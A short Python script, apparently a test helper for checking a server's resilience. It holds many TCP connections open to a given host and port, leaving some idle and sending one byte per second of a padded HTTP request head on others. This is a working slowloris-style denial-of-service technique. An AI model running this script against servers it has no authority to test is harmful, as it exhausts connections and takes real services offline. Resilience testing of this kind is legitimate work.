#!/usr/bin/env python3
"""Holds connections to HOST:PORT the way an attacker would.

Usage: hold_connections.py HOST PORT IDLE SLOW SECONDS

IDLE connections send nothing; SLOW ones send one byte of a request head per
second. Prints "ready OPENED" once every connection was attempted, keeps them
for SECONDS, then closes them all and prints "closed".
"""
import resource
import socket
import sys
import time

host, port, idle, slow, seconds = sys.argv[1], int(sys.argv[2]), *map(int, sys.argv[3:6])
soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
want = idle + slow + 64
if soft < want:
    resource.setrlimit(resource.RLIMIT_NOFILE, (min(want, hard), hard))

socks, slow_socks = [], []
for i in range(idle + slow):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.settimeout(5)
    try:
        s.connect((host, port))
    except OSError:
        s.close()
        continue
    s.setblocking(False)
    socks.append(s)
    if i >= idle:
        slow_socks.append(s)
print("ready", len(socks), flush=True)

head = b"GET /login HTTP/1.1\r\nHost: x\r\n" + b"X-Pad: " + b"y" * 4096
deadline = time.monotonic() + seconds
tick = 0
while time.monotonic() < deadline:
    for s in slow_socks:
        try:
            s.send(head[tick % len(head):tick % len(head) + 1])
        except OSError:
            pass
    tick += 1
    time.sleep(1)
for s in socks:
    s.close()
print("closed", flush=True)
